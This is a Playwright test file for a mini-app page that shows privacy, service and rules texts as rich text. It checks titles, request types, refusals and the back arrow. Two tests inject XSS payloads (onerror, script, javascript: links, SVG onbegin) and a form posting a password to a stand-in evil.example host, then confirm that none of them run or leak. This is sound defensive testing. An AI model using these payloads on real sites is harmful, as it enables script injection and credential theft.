/*
 * Checks the document page, which asks the server for a text by type and shows it as rich text.
 * Some tests use the server's own answer or refusal; two others intercept the answer, replace
 * data.content with difficult markup and then look at what is left of it on the page and what taps
 * on it can do. Listeners, routes and forced failures must be in place before openPage, because
 * the page asks for its text while it opens. The last test follows the back arrow.
 */
import type { Page } from '@playwright/test'
import { test, expect, openPage, topPage } from './fixtures'

const DOCUMENT = '/pagesPackage/mine/privacy/index'

/** Collects the titleType of every document request the page makes. */
function watchTitleTypes(page: Page): string[] {
  // The array is returned empty and filled as requests go out, so call this before opening the
  // page. A request without a titleType is kept as an empty string, so it still shows up in the
  // comparison.
  const asked: string[] = []
  page.on('request', (req) => {
    if (req.url().includes('/systemApi/queryTextContent')) asked.push(new URL(req.url()).searchParams.get('titleType') ?? '')
  })
  return asked
}

test.describe('document page', () => {
  // Each row holds the query, the expected title, the titleType asked for and a piece of the text.
  // Without a type the request falls back to 1, yet the title is 隐私协议 and not the 隐私政策 that
  // ?type=1 shows in a later test.
  const cases = [
    ['', '隐私协议', '1', 'Halvora 隐私政策'],
    ['?type=2', '服务协议', '2', 'Halvora 用户服务协议'],
    ['?type=4', '健康问答规则', '4', '每天发布一道健康问题'],
  ] as const
  for (const [query, title, titleType, text] of cases) {
    test(`opened with "${query}" shows ${title} and asks for titleType ${titleType}`, async ({ page }) => {
      const asked = watchTitleTypes(page)
      await openPage(page, DOCUMENT + query)
      const doc = topPage(page)
      await expect(doc.locator('.layout__title')).toHaveText(title)
      await expect(doc.getByText(text)).toBeVisible()
      // Comparing the whole list also proves that the text was asked for only once.
      expect(asked).toEqual([titleType])
      // Styled for the display: headings carry their inline look.
      await expect(doc.locator('.rich-text h3').first()).toHaveAttribute('style', /font-size:1\.6em/)
    })
  }

  test('keeps its placeholder line when the server refuses the text', async ({ page, server }) => {
    // Set before the page opens, so that the page's own request for the text is the one refused.
    await server.control.failNext('systemApi/queryTextContent', { code: 500, msg: '文档不存在' })
    await openPage(page, `${DOCUMENT}?type=3`)
    const doc = topPage(page)
    await expect(doc.locator('.layout__title')).toHaveText('授权信息说明')
    const placeholder = doc.locator('.rich-text div').filter({ hasText: '隐私政策' })
    await expect(placeholder).toBeVisible()
    await expect(placeholder).toHaveCSS('text-align', 'center')
    // The refusal stays quiet: the member sees the placeholder line and no toast.
    await expect(page.locator('.van-toast')).toHaveCount(0)
  })

  test('shows a hostile text as text and runs none of it', async ({ page }) => {
    const dialogs: string[] = []
    // Once a dialog listener exists, Playwright no longer closes dialogs by itself. Without the
    // dismiss an alert would block the page and the test would hang.
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    // The stand-in's own answer, with hostile markup put into its text on the way.
    await page.route('**/systemApi/queryTextContent**', async (route) => {
      const res = await route.fetch()
      const body = await res.json()
      // Each piece that could run sets the same window field to its own number, 1 to 5, so a
      // failing check tells which one got through.
      body.data.content = [
        '<p>第一条：尊重用户</p>',
        '<img src=x onerror="window.__pwned = 1; alert(1)">',
        '<script>window.__pwned = 2; alert(2)</script>',
        '<p><a href="javascript:window.__pwned = 3">点这里</a></p>',
        '<svg><animate onbegin="window.__pwned = 4" attributeName="x" dur="1s"></animate></svg>',
        '<p onclick="window.__pwned = 5">第二条：保护隐私</p>',
      ].join('')
      // Only the content differs: status and headers come from the fetched response, and the other
      // fields of the body are kept.
      await route.fulfill({ response: res, json: body })
    })
    // The wait is created before the page opens, as an answer that came earlier would be missed.
    // It is awaited afterwards, so the checks begin once the altered text has arrived.
    const reached = page.waitForResponse((r) => r.url().includes('/systemApi/queryTextContent'))
    await openPage(page, `${DOCUMENT}?type=1`)
    await reached

    const body = topPage(page).locator('.rich-text')
    await expect(body.getByText('第一条：尊重用户')).toBeVisible()
    await expect(body.getByText('第二条：保护隐私')).toBeVisible()
    // The image and the animation would act on their own, but the onclick paragraph and the link
    // need a tap, so both are tapped before the results are read.
    await body.getByText('第二条：保护隐私').click()
    await body.getByText('点这里').click()
    // Give a handler that slipped through time to run.
    await page.waitForTimeout(300)

    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(await body.locator('script').count()).toBe(0)
    expect(await body.locator('[onerror], [onclick], [onbegin]').count()).toBe(0)
    expect(await body.locator('a[href^="javascript"]').count()).toBe(0)
    await expect(topPage(page)).toHaveAttribute('data-route', 'pagesPackage/mine/privacy/index')
  })
})

test('a text built to take the app over stays inside its own box and navigates nothing', async ({ page, context }) => {
  const outside: string[] = []
  // Requests to the outside host are noted and aborted, so none leaves the test. The route sits on
  // the context rather than the page, so that it covers a popup too.
  await context.route('https://evil.example/**', (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  await page.route('**/systemApi/queryTextContent**', async (route) => {
    const res = await route.fetch()
    const body = await res.json()
    // Each piece tries another way out of the text: a form that posts elsewhere, a form without an
    // action that would reload the page, a link inside an SVG, an image map and a box fixed over
    // the whole screen.
    body.data.content = [
      '<p>第一条：尊重用户</p>',
      '<form action="https://evil.example/steal"><input name="pwd" value="123456"><button id="send">领取红包</button></form>',
      '<form><button id="reload">刷新页面</button></form>',
      '<svg width="300" height="60"><a href="https://evil.example/svg"><rect width="300" height="60" fill="#eee"></rect><text x="10" y="35">图形链接</text></a></svg>',
      '<img src="/static/images/common/wallet.svg" width="300" height="60" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,60" href="https://evil.example/area"></map>',
      '<div id="cover" style="position:fixed; inset:0; z-index:99999; background:rgba(255,0,0,.5)">盖住整个应用</div>',
      '<p>第二条：保护隐私</p>',
    ].join('')
    await route.fulfill({ response: res, json: body })
  })
  await openPage(page, `${DOCUMENT}?type=1`)
  const doc = topPage(page)
  const body = doc.locator('.rich-text')
  await expect(body.getByText('第二条：保护隐私')).toBeVisible()
  // Taken before the first tap, so the comparison at the end shows a navigation caused by any of
  // them.
  const address = page.url()

  // Forms and their controls are gone; their words stay as text.
  await expect(body.locator('form, input, button, map, area')).toHaveCount(0)
  await expect(body.getByText('领取红包')).toBeVisible()
  await body.getByText('领取红包').click()
  await body.getByText('刷新页面').click()

  // The box laid over the app covers nothing outside the text: the top bar still takes the tap.
  const bar = (await doc.locator('.layout__title').boundingBox())!
  // elementFromPoint gives the topmost element at the middle of the title. If the box lay over it,
  // closest would find .rich-text and hit would be true. A point with no element gives undefined,
  // which is not null, so that fails the test as well.
  const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.rich-text') !== null, { x: bar.x + bar.width / 2, y: bar.y + bar.height / 2 })
  expect(hit).toBe(false)
  await expect(body.locator('#cover')).not.toHaveCSS('position', 'fixed')

  // An SVG link opens apart, if at all; the app keeps its page.
  const popup = context.waitForEvent('page', { timeout: 3_000 }).catch(() => null)
  await body.getByText('图形链接').click()
  const opened = await popup
  await opened?.close()
  await page.waitForTimeout(300)

  expect(page.url()).toBe(address)
  await expect(doc).toHaveAttribute('data-route', 'pagesPackage/mine/privacy/index')
  await expect(doc.locator('.layout__title')).toHaveText('隐私政策')
  // The SVG link may have asked for its address in a window of its own, so that one is left out; a
  // request from the form or the image map fails the test.
  expect(outside.filter((url) => !url.endsWith('/svg'))).toEqual([])
})

test('the back arrow of a document opened alone goes to the home tab, one opened over a page back to it', async ({ page }) => {
  await openPage(page, `${DOCUMENT}?type=5`)
  await expect(topPage(page).locator('.layout__title')).toHaveText('关于我们')
  await topPage(page).locator('.layout__left').click()
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/home/index')

  // This time the document is reached by a tap on the login page and not by its address, so there
  // is a page beneath it for the arrow to return to.
  await openPage(page, '/pagesPackage/mine/login/index')
  await expect(topPage(page)).toHaveAttribute('data-route', 'pagesPackage/mine/login/index')
  await topPage(page).getByText('《隐私协议》').click()
  await expect(topPage(page).locator('.layout__title')).toHaveText('隐私政策')
  await topPage(page).locator('.layout__left').click()
  await expect(topPage(page)).toHaveAttribute('data-route', 'pagesPackage/mine/login/index')
})
